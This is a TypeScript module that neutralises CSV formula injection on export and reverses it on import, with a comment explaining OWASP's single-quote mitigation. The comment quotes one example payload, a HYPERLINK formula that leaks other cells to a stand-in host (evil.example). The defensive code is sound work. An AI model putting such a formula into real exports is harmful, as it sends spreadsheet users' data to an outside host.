/**
 * A CSV cell that starts with "=", "+", "-", "@", a tab or a carriage return is read by spreadsheets as
 * a formula, which can fetch a web address with the sheet's other cells in it or start a program: a lead
 * named `=HYPERLINK("http://evil.example/?leak="&B2&C2,"Click")` would run in the office's spreadsheet.
 * The export puts a single quote in front of such a cell (OWASP's advice for CSV files), which makes it
 * plain text; leading quotes before such a start get one more, so that reading a cell back takes exactly
 * one away and every value comes back as it was. A phone such as "+91 98765 43210" is exported as
 * "'+91 98765 43210" too: as a formula it would show as an error in the sheet.
 */
const FORMULA_START = /^'*[=+\-@\t\r]/;

/** The cell as the export writes it. */
export function neutralised(cell: string): string {
  return FORMULA_START.test(cell) ? `'${cell}` : cell;
}

/** The cell as the import reads it: the value that `neutralised` was given. */
export function restored(cell: string): string {
  return cell.startsWith("'") && FORMULA_START.test(cell) ? cell.slice(1) : cell;
}
